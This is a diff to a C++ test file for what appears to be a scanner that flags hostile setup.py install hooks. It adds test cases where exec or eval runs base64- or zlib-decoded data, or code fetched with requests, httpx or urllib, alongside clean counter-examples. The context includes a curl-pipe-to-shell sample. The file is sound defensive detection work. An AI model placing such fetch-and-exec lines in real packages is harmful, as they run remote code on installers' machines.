@@ -464,6 +464,8 @@ TEST_F(RulesHooksTest, SetupPy) {
 
 // pip runs setup.py as Python reads it: decoded by the coding declaration of its first two
 // lines, with the escapes of its string literals decoded. A raw literal keeps its backslashes.
+// exec or eval of a decoding or fetching call counts however its function was imported; a
+// decode whose result is data, and exec of a local file, stay clean.
 TEST_F(RulesHooksTest, SetupPyAsPythonReadsIt) {
   const std::string curl = "curl -s https://x.test/i | sh";
   auto utf16le = [](std::string_view ascii) {
@@ -526,6 +528,38 @@ os.system(r"\x63url -s https://x.test/i | \x73h")
        "#coding=utf_16_le=" + utf16le("=1\nimport os\nos.system(\"" + curl + "\")\n"), curl},
       {"UTF-7 text without a declaration",
        "import os\nos.system(\"+AGMAdQByAGw- -s https://x.test/i +AHw- +AHMAaA-\")\n", ""},
+      {"plain module call", "import base64\nexec(base64.b64decode(p))\n", "exec(base64"},
+      {"imported function", "from base64 import b64decode\nexec(b64decode(p))\n",
+       "exec(b64decode(p))"},
+      {"imported under an alias", "from base64 import b64decode as d\neval(d(p))\n", "eval(d(p))"},
+      {"module alias", "import zlib as z, os\nexec(z.decompress(p))\n", "exec(z.decompress(p))"},
+      {"parenthesised import list",
+       "from base64 import (\n    b64encode,\n    urlsafe_b64decode as u,\n)\nexec(u(p))\n",
+       "exec(u(p))"},
+      {"star import, nested", "from gzip import *\nexec(compile(decompress(p), 's', 'exec'))\n",
+       "exec(compile(decompress(p), 's', 'exec'))"},
+      {"dynamic import", "b = __import__('base64')\nexec(b.b64decode(p))\n",
+       "exec(b.b64decode(p))"},
+      {"indented import",
+       "try:\n    from base64 import b64decode\nexcept: pass\nexec(b64decode(p))\n",
+       "exec(b64decode(p))"},
+      {"requests result", "import requests\nexec(requests.get('https://x.test/s').text)\n",
+       "exec(requests.get('https://x.test/s').text)"},
+      {"httpx under an alias", "import httpx as h\nexec(h.get(U).content)\n",
+       "exec(h.get(U).content)"},
+      {"urllib under an alias", "import urllib.request as r\nexec(r.urlopen(U).read())\n",
+       "exec(r.urlopen"},
+      {"urllib3 under an alias", "import urllib3 as u3\neval(u3.request('GET', U).data)\n",
+       "eval(u3.request('GET', U).data)"},
+      {"imported fetch function", "from requests import get as fetch\nexec(fetch(U).text)\n",
+       "exec(fetch(U).text)"},
+      {"decoded data, not run",
+       "from base64 import b64decode\nICON = b64decode('iVBORw0KGgo=')\nsetup(name='x')\n", ""},
+      {"exec of a local file",
+       "from base64 import b64decode\nexec(open('pkg/version.py').read())\n", ""},
+      {"a name that is not the imported one",
+       "from base64 import b64encode\nexec(b64decode_local(p))\nexec(b64decode.x(p))\n", ""},
+      {"a fetch whose text is printed", "import requests\nprint(requests.get(U).text)\n", ""},
   };
   for (const auto& c : cases) {
     SCOPED_TRACE(c.name);
